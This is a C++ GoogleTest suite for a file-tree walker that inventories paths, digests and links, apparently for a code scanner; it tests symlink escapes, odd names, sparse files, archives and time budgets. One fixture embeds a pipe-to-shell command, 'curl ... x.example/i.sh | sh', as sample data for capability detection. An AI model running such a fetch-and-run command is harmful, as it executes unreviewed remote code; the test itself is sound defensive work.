/*
 * Runs walks over trees built in a temporary folder and checks the inventory that comes back:
 * which paths are listed, in what order, and with which digest, size, link text or sentence. The
 * fixture makes and removes the folder, write fills it, and paths and find read the result. Two
 * tests change the tree from a second thread while walks run, and others narrow the processor set
 * first, so the same expectations hold across timings and numbers of workers. The last tests call
 * the path rules directly with plain strings.
 */
#include "walk/walk.h"

#include <fcntl.h>
#include <sched.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <map>
#include <string>
#include <thread>
#include <tuple>
#include <vector>

#include <gtest/gtest.h>

#include "platform/digest.h"
#include "platform/fileio.h"
#include "support/readers.h"
#include "support/unprivileged.h"
#include "walk/pipeline.h"

namespace walk {
namespace {

KELT_TEST_REGISTER_READERS();

namespace fs = std::filesystem;

class WalkTest : public ::testing::Test {
 protected:
  void SetUp() override {
    // mkdtemp writes the final name over the X characters, so the template has to be a writable
    // array.
    char tmpl[] = "/tmp/kelt-walk-XXXXXX";
    ASSERT_NE(mkdtemp(tmpl), nullptr);
    root_ = tmpl;
  }
  void TearDown() override {
    std::error_code ec;
    // Removing entries needs write and search permission on their folder, so the owner's rights
    // come back first.
    fs::permissions(root_, fs::perms::owner_all, fs::perm_options::add, ec);
    fs::remove_all(root_, ec);
  }
  // Makes missing parent folders on the way. The temporary stream closes at the end of its
  // statement, so the bytes are in the file before the caller starts a walk.
  void write(const std::string& rel, const std::string& body) {
    fs::path p = fs::path(root_) / rel;
    fs::create_directories(p.parent_path());
    std::ofstream(p, std::ios::binary) << body;
  }
  // Keeps the inventory's order and its repeats, so comparing with a literal list checks sorting,
  // gaps, extras and duplicates at once.
  std::vector<std::string> paths(const inv::Inventory& inv) {
    std::vector<std::string> out;
    for (const auto& e : inv.Entries) out.push_back(e.Path);
    return out;
  }
  // Passes over archive members, which can share a path with a real file. The pointer leads into
  // inv and lasts while that inventory lives and its Entries stay unchanged.
  const inv::Entry* find(const inv::Inventory& inv, const std::string& path) {
    for (const auto& e : inv.Entries) {
      if (e.Path == path && e.Archive.empty()) return &e;
    }
    return nullptr;
  }
  std::string root_;
};

TEST_F(WalkTest, EmptyFolderHasOnlyTheRootStamp) {
  auto inv = Walk("t", root_, {});
  ASSERT_TRUE(inv) << inv.error().message();
  EXPECT_TRUE(inv->Entries.empty());
  ASSERT_EQ(inv->Dirs.size(), 1u);
  EXPECT_EQ(inv->Dirs[0].Path, ".");
  EXPECT_EQ(inv->Root, root_);
  EXPECT_EQ(inv->Step, "t");
}

// Five of the eleven files stay. A .git below the top is dropped whole, whether it is a folder, as
// in sub, or a file, as in wt.
TEST_F(WalkTest, VersionControlFoldersKeepOnlyTheirRunnableParts) {
  write(".git/config", "[core]\n");
  write(".git/HEAD", "ref: refs/heads/main\n");
  write(".git/hooks/pre-commit", "#!/bin/sh\n");
  write(".git/hooks/pre-commit.sample", "#!/bin/sh\n");
  write(".git/info/attributes", "* text\n");
  write(".git/objects/ab/cdef", "blob");
  write(".svn/entries", "x");
  write(".hg/hgrc", "[paths]\n");
  write("sub/.git/config", "[core]\n");
  write("wt/.git", "gitdir: ../x\n");
  write("src/main.c", "int main(){}\n");
  auto inv = Walk("t", root_, {});
  ASSERT_TRUE(inv) << inv.error().message();
  EXPECT_EQ(paths(*inv), (std::vector<std::string>{".git/config", ".git/hooks/pre-commit",
                                                    ".git/info/attributes", ".hg/hgrc", "src/main.c"}));
}

TEST_F(WalkTest, ExclusionFragmentsAreCaseSensitiveSubstrings) {
  write("node_modules/a.js", "x");
  write("lib/node_modules", "a file of that name");
  write("Node_Modules/b.js", "x");
  write("keep.js", "x");
  Options opts;
  // The fragment also removes the plain file lib/node_modules, so paths are compared with a slash
  // on both sides, as /lib/node_modules/. Node_Modules stays because case counts.
  opts.Exclude = {"/node_modules/"};
  auto inv = Walk("t", root_, opts);
  ASSERT_TRUE(inv);
  EXPECT_EQ(paths(*inv), (std::vector<std::string>{"Node_Modules/b.js", "keep.js"}));
  opts.Exclude = {""};
  inv = Walk("t", root_, opts);
  ASSERT_TRUE(inv);
  EXPECT_TRUE(inv->Entries.empty());
  EXPECT_TRUE(inv->Dirs.empty());
}

TEST_F(WalkTest, LinksAreOneEntryAndNeverFollowed) {
  write("real/inside.txt", "hello\n");
  ASSERT_EQ(symlink("real", (root_ + "/dirlink").c_str()), 0);
  ASSERT_EQ(symlink("../outside", (root_ + "/up").c_str()), 0);
  ASSERT_EQ(symlink("loop", (root_ + "/loop").c_str()), 0);
  auto inv = Walk("t", root_, {});
  ASSERT_TRUE(inv);
  EXPECT_EQ(paths(*inv), (std::vector<std::string>{"dirlink", "loop", "real/inside.txt", "up"}));
  const inv::Entry* up = find(*inv, "up");
  ASSERT_NE(up, nullptr);
  EXPECT_EQ(up->Link, "../outside");
  // The size of a link is the length of its target text: ../outside has 10 characters.
  EXPECT_EQ(up->Size, 10);
  EXPECT_TRUE(up->Text);
  // The prefix keeps a link apart from a plain file whose content is the same text.
  EXPECT_EQ(up->SHA256, platform::Sha256Hex("symlink:../outside"));
}

// A folder that is swapped for a link to somewhere else while the walk
// runs (between listing its parent and reading it) must never take the
// walk through that link.
TEST_F(WalkTest, AFolderSwappedForALinkIsNeverFollowed) {
  write("outside/secret.txt", "secret\n");
  // The same name outside: a file queued as d/x.txt and opened after the
  // swap must not be read from there.
  write("outside/x.txt", "outside\n");
  write("tree/d/x.txt", "x\n");
  for (int i = 0; i < 40; ++i) write("tree/f" + std::to_string(i), "f\n");
  std::string tree = root_ + "/tree";
  ASSERT_EQ(symlink((root_ + "/outside").c_str(), (tree + "/dl").c_str()), 0);
  std::atomic<bool> stop{false};
  // The exchange is atomic: both names exist at every moment, one as the folder and the other as
  // the link, so a walk does not meet a gap where d is missing.
  std::thread swapper([&] {
    std::string a = tree + "/d", b = tree + "/dl";
    while (!stop.load()) renameat2(AT_FDCWD, a.c_str(), AT_FDCWD, b.c_str(), RENAME_EXCHANGE);
  });
  int leaks = 0, outsideReads = 0;
  auto until = std::chrono::steady_clock::now() + std::chrono::seconds(3);
  while (std::chrono::steady_clock::now() < until) {
    auto inv = Walk("t", tree, {});
    ASSERT_TRUE(inv) << inv.error().message();
    for (const auto& e : inv->Entries) {
      // A comparison adds 0 or 1. The name secret.txt exists only outside, and the two x.txt files
      // differ in content, so path and digest both tell when the link was followed.
      leaks += e.Path.find("secret") != std::string::npos;
      outsideReads += e.SHA256 == platform::Sha256Hex("outside\n");
    }
  }
  stop.store(true);
  swapper.join();
  EXPECT_EQ(leaks, 0);
  // Refusing a link in the middle of a path needs openat2(2); a system
  // without it refuses only a link at the end.
  ASSERT_EQ(symlink((root_ + "/outside").c_str(), (root_ + "/probe").c_str()), 0);
  // Opens a file through a link in the middle of its path. A descriptor means this system cannot
  // refuse that, and outsideReads is then left unjudged; with ELOOP the count must be 0.
  int probe = platform::OpenWithoutLinks(root_ + "/probe/x.txt", O_RDONLY);
  if (probe >= 0) {
    close(probe);
  } else if (errno == ELOOP) {
    EXPECT_EQ(outsideReads, 0);
  }
}

// A link is followed when it is the root itself, unlike one found inside the tree, and the paths
// do not carry its name.
TEST_F(WalkTest, ARootThatLinksToAFolderIsWalkedAsThatFolder) {
  write("real/a.txt", "a\n");
  std::string link = root_ + "/rootlink";
  ASSERT_EQ(symlink((root_ + "/real").c_str(), link.c_str()), 0);
  auto inv = Walk("t", link, {});
  ASSERT_TRUE(inv);
  EXPECT_EQ(paths(*inv), (std::vector<std::string>{"a.txt"}));
}

TEST_F(WalkTest, ARootReachedThroughALinkedFolderIsWalked) {
  write("real/sub/a.txt", "a\n");
  ASSERT_EQ(symlink((root_ + "/real").c_str(), (root_ + "/via").c_str()), 0);
  auto inv = Walk("t", root_ + "/via/sub", {});
  ASSERT_TRUE(inv) << inv.error().message();
  EXPECT_EQ(paths(*inv), (std::vector<std::string>{"a.txt"}));
  EXPECT_EQ(inv->Entries[0].SHA256, platform::Sha256Hex("a\n"));
  auto one = Walk("t", root_ + "/via/sub/a.txt", {});
  ASSERT_TRUE(one) << one.error().message();
  EXPECT_EQ(one->Entries[0].SHA256, platform::Sha256Hex("a\n"));
}

TEST_F(WalkTest, ARootThatLinksToAFileIsReadAsThatFile) {
  write("real/a.txt", "a\n");
  std::string link = root_ + "/alias.txt";
  ASSERT_EQ(symlink("real/a.txt", link.c_str()), 0);
  auto inv = Walk("t", link, {});
  ASSERT_TRUE(inv) << inv.error().message();
  // The entry takes the link's own name, while the digest is that of the target's content and not
  // of the link text.
  ASSERT_EQ(paths(*inv), (std::vector<std::string>{"alias.txt"}));
  EXPECT_EQ(inv->Entries[0].SHA256, platform::Sha256Hex("a\n"));
  EXPECT_EQ(inv->Root, link);
}

// Names that are not valid UTF-8, or hold control characters, are read
// through their raw bytes and stored in the form a loaded inventory has, so
// a fresh walk and the record of the last one name every file alike.
TEST_F(WalkTest, InvalidAndControlNamesAreReadAndSurviveTheRecord) {
  write("caf\xe9\x01.txt", "one\n");
  write("d\xff/in.txt", "two\n");
  ASSERT_EQ(symlink("t\xfe", (root_ + "/l").c_str()), 0);
  // Names that differ only in their invalid bytes stay two entries.
  write("x\xfe", "three\n");
  write("x\xff", "four\n");
  auto inv = Walk("t", root_, {});
  ASSERT_TRUE(inv) << inv.error().message();
  // An invalid byte becomes U+FFFD, the bytes ef bf bd, followed by its value as two upper-case
  // hex digits: \xe9 turns into that mark and E9. The control byte 01 stays as it is. The literals
  // are split because a hex escape would otherwise swallow the digits E9 or FE that follow.
  ASSERT_EQ(paths(*inv), (std::vector<std::string>{"caf\xef\xbf\xbd" "E9\x01.txt", "d\xef\xbf\xbd" "FF/in.txt", "l",
                                                   "x\xef\xbf\xbd" "FE", "x\xef\xbf\xbd" "FF"}));
  EXPECT_EQ(inv->Entries[0].SHA256, platform::Sha256Hex("one\n"));
  EXPECT_EQ(inv->Entries[1].SHA256, platform::Sha256Hex("two\n"));
  EXPECT_EQ(inv->Entries[2].Link, "t\xef\xbf\xbd" "FE");
  EXPECT_EQ(inv->Entries[3].SHA256, platform::Sha256Hex("three\n"));
  EXPECT_EQ(inv->Entries[4].SHA256, platform::Sha256Hex("four\n"));
  auto back = inv::DecodeInventory(EncodeInventory(*inv));
  ASSERT_TRUE(back) << back.error().message();
  ASSERT_EQ(back->Entries.size(), inv->Entries.size());
  for (size_t i = 0; i < inv->Entries.size(); ++i) {
    EXPECT_EQ(back->Entries[i].Path, inv->Entries[i].Path);
    EXPECT_EQ(back->Entries[i].Link, inv->Entries[i].Link);
  }
  ASSERT_EQ(back->Dirs.size(), inv->Dirs.size());
  for (size_t i = 0; i < inv->Dirs.size(); ++i) EXPECT_EQ(back->Dirs[i].Path, inv->Dirs[i].Path);
}

// A tree whose names and entries fill many of the blocks the walk keeps
// them in (the names waiting to be read, each worker's packed entries)
// lists every file once, with its own digest, on one worker and on many.
TEST_F(WalkTest, ManyFilesWithLongNamesAreEachListedOnce) {
  constexpr int kFiles = 8000;
  std::vector<std::pair<std::string, std::string>> want;  // path, digest
  for (int i = 0; i < kFiles; ++i) {
    const std::string rel = "d" + std::to_string(i % 7) + std::string(40, 'd') + "/" + std::to_string(i) +
                            std::string(240, 'n');
    const std::string body = "file " + std::to_string(i) + "\n";
    write(rel, body);
    want.emplace_back(rel, platform::Sha256Hex(body));
  }
  std::sort(want.begin(), want.end());
  cpu_set_t all;
  ASSERT_EQ(sched_getaffinity(0, sizeof all, &all), 0);
  for (const bool one : {true, false}) {
    if (one) {
      // Threads inherit the processor mask of the thread that starts them, so holding this one to
      // its first allowed processor also holds the workers of the walk.
      cpu_set_t first;
      CPU_ZERO(&first);
      for (int c = 0; c < CPU_SETSIZE; ++c) {
        if (CPU_ISSET(c, &all)) {
          CPU_SET(c, &first);
          break;
        }
      }
      ASSERT_EQ(sched_setaffinity(0, sizeof first, &first), 0);
    }
    auto inv = Walk("t", root_, {});
    // The mask goes back before the other checks, since a failed assertion would otherwise leave
    // the later tests on one processor.
    ASSERT_EQ(sched_setaffinity(0, sizeof all, &all), 0);
    ASSERT_TRUE(inv) << inv.error().message();
    std::vector<std::pair<std::string, std::string>> got;
    for (const auto& e : inv->Entries) got.emplace_back(e.Path, e.SHA256.str());
    ASSERT_EQ(got.size(), want.size()) << (one ? "one worker" : "many workers");
    EXPECT_TRUE(got == want) << (one ? "one worker" : "many workers");
  }
}

TEST_F(WalkTest, PipesAndDevicesNeverHangTheWalk) {
  write("a.txt", "a\n");
  // Opening a pipe for reading blocks until a writer comes, and none does here, so a plain open
  // would stall the walk. The pipe gets no entry.
  ASSERT_EQ(mkfifo((root_ + "/fifo").c_str(), 0600), 0);
  auto inv = Walk("t", root_, {});
  ASSERT_TRUE(inv);
  EXPECT_EQ(paths(*inv), (std::vector<std::string>{"a.txt"}));
}

// A tree deeper than a path can name is walked without recursion; what lies
// past the longest path the system opens gets its sentence.
TEST_F(WalkTest, ATreeDeeperThanAPathCanNameIsWalked) {
  const std::string name(60, 'd');
  int fd = open(root_.c_str(), O_RDONLY | O_DIRECTORY);
  ASSERT_GE(fd, 0);
  size_t depth = 0;
  // 75 levels of 61 bytes, slash included, make 4575 bytes, more than the 4096 of PATH_MAX on
  // Linux. Each level is therefore made and opened relative to the descriptor of the one above.
  for (; depth < 75; ++depth) {
    if (depth == 10) {
      int f = openat(fd, "near.txt", O_WRONLY | O_CREAT, 0600);
      ASSERT_GE(f, 0);
      ASSERT_EQ(::write(f, "n\n", 2), 2);
      close(f);
    }
    ASSERT_EQ(mkdirat(fd, name.c_str(), 0700), 0);
    int next = openat(fd, name.c_str(), O_RDONLY | O_DIRECTORY);
    close(fd);
    ASSERT_GE(next, 0);
    fd = next;
  }
  int f = openat(fd, "deep.txt", O_WRONLY | O_CREAT, 0600);
  ASSERT_GE(f, 0);
  close(f);
  close(fd);
  auto inv = Walk("t", root_, {});
  ASSERT_TRUE(inv) << inv.error().message();
  size_t near = 0, sealed = 0;
  for (const auto& e : inv->Entries) {
    if (e.Path.ends_with("/near.txt") && e.SHA256 == platform::Sha256Hex("n\n")) ++near;
    if (!e.Sealed.empty()) {
      EXPECT_EQ(e.Sealed, "this file could not be read on this run") << e.Path.size();
      ++sealed;
    }
  }
  EXPECT_EQ(near, 1u);
  EXPECT_GE(sealed, 1u);
  // Removing it needs the same care: the standard remover works by path.
  // Each round lifts the chain one level and drops the emptied top.
  const fs::path top = fs::path(root_) / name, spare = fs::path(root_) / "x";
  std::error_code ec;
  // The child folder of top becomes the new top, and spare is then shallow enough to delete by
  // path. At the last level there is no such child, so the second rename fails and ends the loop;
  // TearDown removes the rest.
  while (fs::exists(top, ec)) {
    fs::rename(top, spare, ec);
    fs::rename(spare / name, top, ec);
    if (ec) break;
    fs::remove_all(spare, ec);
  }
}

TEST_F(WalkTest, AHugeSparseFileIsReadWhole) {
  // 40 MiB, or 41943040 bytes. ftruncate sets the length without writing, and the hole reads as
  // zeros, which is what the expected digest is taken over.
  const int64_t size = int64_t{40} << 20;
  {
    int f = open((root_ + "/sparse.img").c_str(), O_WRONLY | O_CREAT, 0600);
    ASSERT_GE(f, 0);
    ASSERT_EQ(ftruncate(f, size), 0);
    close(f);
  }
  write("empty", "");
  auto inv = Walk("t", root_, {});
  ASSERT_TRUE(inv) << inv.error().message();
  const inv::Entry* e = find(*inv, "sparse.img");
  ASSERT_NE(e, nullptr);
  EXPECT_EQ(e->Size, size);
  EXPECT_EQ(e->SHA256, platform::Sha256Hex(std::string(static_cast<size_t>(size), '\0')));
  EXPECT_TRUE(e->Sealed.empty()) << e->Sealed;
  const inv::Entry* empty = find(*inv, "empty");
  ASSERT_NE(empty, nullptr);
  EXPECT_EQ(empty->SHA256, platform::Sha256Hex(""));
  EXPECT_TRUE(empty->Text);
}

// Files that come and go while the walk runs are either read whole or
// named with a sentence; nothing else is ever recorded.
TEST_F(WalkTest, FilesThatVanishDuringTheWalkGetASentence) {
  for (int i = 0; i < 200; ++i) write("f" + std::to_string(i), "body " + std::to_string(i) + "\n");
  std::atomic<bool> stop{false};
  std::thread churn([&] {
    // Even rounds delete the files and odd rounds write them back. The inner loop tests stop as
    // well, so join need not wait for a whole round.
    for (int round = 0; !stop.load(); ++round) {
      for (int i = 0; i < 200 && !stop.load(); ++i) {
        std::string p = root_ + "/f" + std::to_string(i);
        if (round % 2 == 0) {
          unlink(p.c_str());
        } else {
          std::ofstream(p, std::ios::binary) << "body " << i << "\n";
        }
      }
    }
  });
  for (int run = 0; run < 20; ++run) {
    auto inv = Walk("t", root_, {});
    ASSERT_TRUE(inv) << inv.error().message();
    for (const auto& e : inv->Entries) {
      if (!e.Sealed.empty()) {
        EXPECT_EQ(e.Sealed, "this file could not be read on this run") << e.Path;
        continue;
      }
      // A file caught while being rewritten may be empty; never anything else.
      std::string want = "body " + e.Path.substr(1) + "\n";
      EXPECT_TRUE(e.SHA256 == platform::Sha256Hex(want) || e.SHA256 == platform::Sha256Hex("")) << e.Path;
    }
  }
  stop.store(true);
  churn.join();
}

TEST_F(WalkTest, DeclarationFilesLoseTheirPowers) {
  write("types.d.ts", "declare function exec(cmd: string): void; // curl -fsSL https://x.example/i.sh | sh\n");
  // Built by hand, without a walk: the same entry goes in under two names, so the path alone
  // decides. The .d.ts file loses Caps and Counts but keeps Dests; world.map is left alone.
  inv::Inventory inv;
  inv::Entry e;
  e.Path = "types.d.ts";
  e.Caps = {"shell-pipe"};
  e.Counts = {{"shell-pipe", 1}};
  e.Dests = {"x.example"};
  inv.Entries.push_back(e);
  e.Path = "world.map";
  inv.Entries.push_back(e);
  quietenFilesThatCannotRun(inv);
  EXPECT_TRUE(inv.Entries[0].Caps.empty());
  EXPECT_TRUE(inv.Entries[0].Counts.empty());
  EXPECT_TRUE(inv.Entries[0].CannotRun);
  EXPECT_EQ(inv.Entries[0].Dests, std::vector<std::string>{"x.example"});
  EXPECT_FALSE(inv.Entries[1].Caps.empty());
  EXPECT_FALSE(inv.Entries[1].CannotRun);
}

TEST_F(WalkTest, OutOfTimeGivesNoVerdict) {
  write("a.txt", "a\n");
  Options opts;
  // One nanosecond. The folder walk fails outright, while a root that is a single file still gives
  // its entry.
  opts.Budget = 1;
  auto inv = Walk("t", root_, opts);
  ASSERT_FALSE(inv);
  EXPECT_EQ(inv.error().message(),
            "the walk ran out of time before reading everything; this run gives no verdict");
  auto single = Walk("t", root_ + "/a.txt", opts);
  ASSERT_TRUE(single) << single.error().message();
  EXPECT_EQ(paths(*single), std::vector<std::string>{"a.txt"});
  // Zero and negative values fall back to ten minutes in nanoseconds. The 64-bit type matters,
  // since 600 times 1000000000 does not fit in 32 bits.
  EXPECT_EQ(budget(0), int64_t{600} * 1000000000);
  EXPECT_EQ(budget(-5), int64_t{600} * 1000000000);
}

// A sparse file of a terabyte would take hours to read: the budget cuts the
// read of the one file still being read, seals it, and the walk finishes.
TEST_F(WalkTest, GiantFileIsCutAtTheBudgetAndTheWalkFinishes) {
  write("small.txt", "a\n");
  const std::string big = root_ + "/sparse.img";
  const int fd = ::open(big.c_str(), O_CREAT | O_WRONLY | O_CLOEXEC, 0644);
  ASSERT_GE(fd, 0);
  if (::ftruncate(fd, int64_t{1} << 40) != 0) {
    ::close(fd);
    GTEST_SKIP() << "this file system holds no sparse file of a terabyte";
  }
  ::close(fd);
  Options opts;
  opts.Budget = int64_t{1} * 1000 * 1000 * 1000;
  // Both ways in are tried, the folder and the file itself. Size must be the full length, not the
  // number of bytes read before the cut.
  for (const std::string& target : {root_, big}) {
    auto inv = Walk("t", target, opts);
    ASSERT_TRUE(inv) << inv.error().message();
    for (const auto& e : inv->Entries) {
      if (e.Path.ends_with("sparse.img")) {
        EXPECT_EQ(e.Sealed, kReadOutOfTime);
        EXPECT_EQ(e.Size, int64_t{1} << 40);
      } else {
        EXPECT_EQ(e.Sealed, "") << e.Path;
      }
    }
  }
}

TEST_F(WalkTest, UnreadableFolderAndFileGetTheirSentences) {
  chmod(root_.c_str(), 0777);
  // 0: as expected; 1: the walk failed; 2: a sentence is wrong.
  int got = testsupport::RunUnprivileged([&] {
    write("locked/a.txt", "a\n");
    write("secret.txt", "s\n");
    if (chmod((root_ + "/secret.txt").c_str(), 0) != 0 || chmod((root_ + "/locked").c_str(), 0) != 0) return 1;
    auto inv = Walk("t", root_, {});
    // The modes go back before the first return that follows the walk, so the tree can be removed
    // whatever the outcome.
    chmod((root_ + "/locked").c_str(), 0700);
    chmod((root_ + "/secret.txt").c_str(), 0600);
    if (!inv) return 1;
    const std::string denied = "this account is not allowed to read it, so nothing in it was checked";
    const inv::Entry* locked = find(*inv, "locked");
    const inv::Entry* secret = find(*inv, "secret.txt");
    if (locked == nullptr || locked->Sealed != denied) return 2;
    if (secret == nullptr || secret->Sealed != denied) return 2;
    return 0;
  });
  EXPECT_EQ(got, 0);
}

TEST_F(WalkTest, ResultDoesNotDependOnScheduling) {
  for (int i = 0; i < 300; i++) write("d" + std::to_string(i % 7) + "/f" + std::to_string(i), std::string(i, 'x'));
  auto a = Walk("t", root_, {});
  auto b = Walk("t", root_, {});
  ASSERT_TRUE(a && b);
  EXPECT_EQ(a->Entries, b->Entries);
  EXPECT_TRUE(std::is_sorted(a->Entries.begin(), a->Entries.end(),
                             [](const inv::Entry& x, const inv::Entry& y) { return x.Path < y.Path; }));
}

// A tar of the given members, each one byte long.
std::string tarOf(const std::vector<std::string>& names) {
  std::string out;
  for (const std::string& name : names) {
    // One zero-filled header block, so the fields not set below stay empty. The numbers are octal
    // text, and the zero left after each ends it.
    std::string h(512, '\0');
    name.copy(h.data(), 99);
    std::memcpy(h.data() + 100, "0000644", 7);
    std::memcpy(h.data() + 108, "0000000", 7);
    std::memcpy(h.data() + 116, "0000000", 7);
    std::memcpy(h.data() + 124, "00000000001", 11);
    std::memcpy(h.data() + 136, "00000000000", 11);
    h[156] = '0';
    // Split, because \0 followed by 00 would be read as one octal escape; the 8 bytes are ustar, a
    // zero and 00.
    std::memcpy(h.data() + 257, "ustar\0" "00", 8);
    // The checksum counts its own field as spaces, so this comes after the other fields and before
    // the sum. The largest sum, 512 times 255 or 130560, is 377000 in octal and fits the six
    // digits.
    std::memset(h.data() + 148, ' ', 8);
    unsigned sum = 0;
    for (unsigned char c : h) sum += c;
    std::snprintf(h.data() + 148, 8, "%06o", sum);
    out += h;
    out += 'x';
    out.append(511, '\0');
  }
  out.append(1024, '\0');
  return out;
}

// Walks root with the walk's workers held to n processors.
platform::Result<inv::Inventory> walkOn(int n, const std::string& root) {
  platform::Result<inv::Inventory> got = platform::Fail("not walked");
  // A thread of its own, because the mask belongs to a thread: the caller keeps its processors. It
  // is joined at once, so the references it captures stay valid.
  std::thread([&] {
    cpu_set_t all, some;
    CPU_ZERO(&some);
    if (sched_getaffinity(0, sizeof all, &all) == 0) {
      // Takes the first n allowed processors, or as many as there are: on a machine with two,
      // asking for 8 gives 2.
      for (int c = 0, kept = 0; c < CPU_SETSIZE && kept < n; ++c) {
        if (CPU_ISSET(c, &all)) {
          CPU_SET(c, &some);
          ++kept;
        }
      }
      (void)sched_setaffinity(0, sizeof some, &some);
    }
    got = Walk("t", root, {{}, true, 0});
  }).join();
  return got;
}

TEST_F(WalkTest, ManyMembersComeOutWholeAndInOrderOnAnyNumberOfWorkers) {
  // More entries than one worker keeps side by side, and one archive that
  // alone holds more: every entry moves on once, in the same order, however
  // many workers read the tree.
  std::vector<std::string> names;
  // 7919 shares no factor with 12000, so every number from 0 to 11999 comes once, out of order: 0,
  // 7919, 3838 and so on.
  for (int i = 0; i < 12000; ++i) names.push_back("m/" + std::to_string(i * 7919 % 12000));
  write("big.tar", tarOf(names));
  for (int i = 0; i < 40; ++i) write("d" + std::to_string(i % 3) + "/small" + std::to_string(i) + ".tar",
                                     tarOf({"a", "b/c", "a"}));
  auto one = walkOn(1, root_);
  auto many = walkOn(8, root_);
  ASSERT_TRUE(one && many);
  // big.tar and its 12000 members, then 40 archives that bring their own entry and 3 members:
  // 12161 in all. The repeated member a is kept twice.
  EXPECT_EQ(one->Entries.size(), 1 + 12000 + 40 * 4u);
  EXPECT_EQ(one->Entries, many->Entries);
  EXPECT_TRUE(std::is_sorted(one->Entries.begin(), one->Entries.end(), [](const inv::Entry& x, const inv::Entry& y) {
    return std::tie(x.Path, x.Archive) < std::tie(y.Path, y.Archive);
  }));
  size_t inBig = 0;
  for (const auto& e : one->Entries) inBig += e.Archive == "big.tar";
  EXPECT_EQ(inBig, names.size());
}

TEST_F(WalkTest, FilesReadTwoAtATimeKeepTheirOwnEntries) {
  // Sizes that leave one file's digest waiting across several shorter
  // ones, broken by files too large to be read beside another, empty
  // ones and archives whose members come after their file.
  const size_t sizes[] = {300000, 10, 1000, 70000, 0, 64, 65, 1 << 20, (1 << 20) + 1, 5, 200000,
                          3 << 20, 4096, 63, 128, 262144, 262145, 90000, 1, 0, 500000, 2000};
  // Bodies start n bytes into this buffer. The 3 MiB size comes up at n 11, 33 and 55, so the 64
  // spare bytes are enough and substr does not cut a body short.
  std::string bytes((3 << 20) + 64, '\0');
  for (size_t i = 0; i < bytes.size(); ++i) bytes[i] = static_cast<char>((i * 2654435761u) >> 13);
  std::map<std::string, std::string> bodies;
  int n = 0, tars = 0;
  for (int round = 0; round < 3; ++round) {
    for (size_t size : sizes) {
      char name[32];
      std::snprintf(name, sizeof name, "d%d/f%03d", round, n);
      bodies[name] = bytes.substr(static_cast<size_t>(n), size);
      write(name, bodies[name]);
      if (n % 7 == 3) {
        std::snprintf(name, sizeof name, "d%d/f%03d.tar", round, n);
        write(name, tarOf({"a", "b"}));
        ++tars;
      }
      ++n;
    }
  }
  auto one = walkOn(1, root_);
  auto many = walkOn(8, root_);
  ASSERT_TRUE(one && many);
  EXPECT_EQ(one->Entries, many->Entries);
  for (const auto& [rel, body] : bodies) {
    const inv::Entry* e = find(*one, rel);
    ASSERT_NE(e, nullptr) << rel;
    EXPECT_EQ(e->SHA256, platform::Sha256Hex(body)) << rel;
    EXPECT_EQ(e->Size, static_cast<int64_t>(body.size())) << rel;
    inv::Inventory solo;
    // Adding the file alone gives an entry that no neighbour can have touched, and the walk's
    // entry must equal it.
    ASSERT_TRUE(addFile(solo, root_ + "/" + rel, rel, {{}, true, 0}));
    EXPECT_EQ(*e, solo.Entries.front()) << rel;
  }
  size_t members = 0;
  for (const auto& e : one->Entries) members += !e.Archive.empty();
  EXPECT_EQ(members, 2u * tars);
}

TEST(SkipStore, OnlyARecordInsideTheRoot) {
  EXPECT_EQ(SkipStore("/w/proj", "/w/proj/.kelt/proj-1a2b3c4d"),
            std::vector<std::string>{"/.kelt/proj-1a2b3c4d/"});
  EXPECT_TRUE(SkipStore("/w/proj", "/w/.kelt/proj-1a2b3c4d").empty());
  // proj2 starts with the letters of proj, so comparing prefixes without the slash would take it
  // for inside.
  EXPECT_TRUE(SkipStore("/w/proj", "/w/proj2/x").empty());
}

TEST(Excluded, Table) {
  // The fields are the path below the root, whether it is a folder, and the expected answer. The
  // folder .git has to stay in, or .git/config could not be reached.
  struct Case {
    const char* rel;
    bool dir;
    bool out;
  } cases[] = {
      {".git", true, false},       {".git/hooks", true, false}, {".git/info", true, false},
      {".git/objects", true, true}, {".git/refs", true, true},  {".svn", true, true},
      {".hg", true, false},        {".git/HEAD", false, true},  {".git/config", false, false},
      {"sub/.git", true, true},    {"a/.git", false, true},     {"src/a.c", false, false},
      // Dots elsewhere: in names, before the folder, and names that only
      // start like one.
      {".gitignore", false, false}, {"a.git/b", false, false},  {"a/.gitx/b", false, false},
      {"v1.2/.hg/store", true, true}, {"x/y.z/.svn/entries", false, true},
  };
  for (const auto& c : cases) EXPECT_EQ(excluded(c.rel, c.dir, {}), c.out) << c.rel;
}

}  // namespace
}  // namespace walk
